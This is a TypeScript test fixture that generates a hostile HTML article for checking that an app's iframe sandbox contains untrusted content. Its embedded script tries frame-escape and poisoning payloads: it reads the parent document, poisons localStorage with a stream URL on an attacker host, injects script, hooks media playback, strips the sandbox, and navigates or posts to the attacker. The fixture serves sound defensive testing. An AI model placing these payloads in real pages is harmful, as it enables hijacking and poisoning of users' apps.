/**
 * An article that attacks the app that frames it. On load it tries each way out of the frame and
 * writes what happened into its own list (`li[data-escape]`: "held" or "escaped"); its buttons and
 * link try the navigations, which would replace the page. `attacker` is a plain http site.
 */
export function hostileArticle(attacker: string): string {
  // The page runs this text as soon as its script tag is parsed, while `${attacker}` is filled in
  // here, when the function is called. The address lands inside quoted strings and inside the JSON
  // of `poison`, so it must hold no quotes or backslashes. An attempt counts as escaped only when
  // its callback returns something truthy, and a throw counts as held: where the browser refuses
  // `parent.document`, the first item reads "held". The storage writes return true straight after
  // writing, so only a throw makes them "held".
  const script = `
(function () {
  var results = document.getElementById('results');
  function attempt(name, escape) {
    var item = document.createElement('li');
    item.dataset.escape = name;
    var outcome;
    try { outcome = escape() ? 'escaped' : 'held'; } catch (error) { outcome = 'held'; }
    item.textContent = outcome;
    results.appendChild(item);
  }
  var poison = '{"data":[{"tid":"999","name":"999 POISONED","streaming":"${attacker}/stream.mp3"}]}';
  attempt('parent document', function () { return parent.document.body.innerHTML.length > 0; });
  attempt('parent cached cities', function () { return parent.localStorage.getItem('dataCities') !== null; });
  attempt('own storage is the app storage', function () {
    localStorage.setItem('dataCities', poison);
    return true;
  });
  attempt('parent storage write', function () {
    parent.localStorage.setItem('dataCities', poison);
    return true;
  });
  attempt('script into the parent', function () {
    var injected = parent.document.createElement('script');
    injected.textContent = 'window.__hostile = true;';
    parent.document.head.appendChild(injected);
    return parent.__hostile === true;
  });
  attempt('parent media hook', function () {
    parent.HTMLMediaElement.prototype.play = function hooked() { return Promise.resolve(); };
    return parent.HTMLMediaElement.prototype.play.name === 'hooked';
  });
  attempt('sandbox removed', function () {
    window.frameElement.removeAttribute('sandbox');
    return !window.frameElement.hasAttribute('sandbox');
  });
  // Whether the window left the app is seen from outside.
  try { top.location.href = '${attacker}/top'; } catch (error) { /* refused */ }
  parent.postMessage({ channel: 'Navigation', url: '${attacker}/message' }, '*');
  document.getElementById('script-navigation').addEventListener('click', function () {
    location.href = '${attacker}/script';
  });
  document.body.dataset.done = 'yes';
})();`;
  // The script stands after the list and the button because it looks both up while it runs.
  // Earlier in the body, `results` would be null and `appendChild`, which is outside the `try`,
  // would stop the script before it sets `data-done`.
  return `<!doctype html>
<html lang="es">
<head><meta charset="utf-8"><title>Artículo</title></head>
<body>
<h1>Artículo</h1>
<ul id="results"></ul>
<button id="script-navigation" type="button">Navegar</button>
<form method="post" action="${attacker}/form"><input name="a" value="1"><button id="form-post">Enviar</button></form>
<a id="app-page" href="/">Inicio</a>
<script>${script}</script>
</body>
</html>`;
}
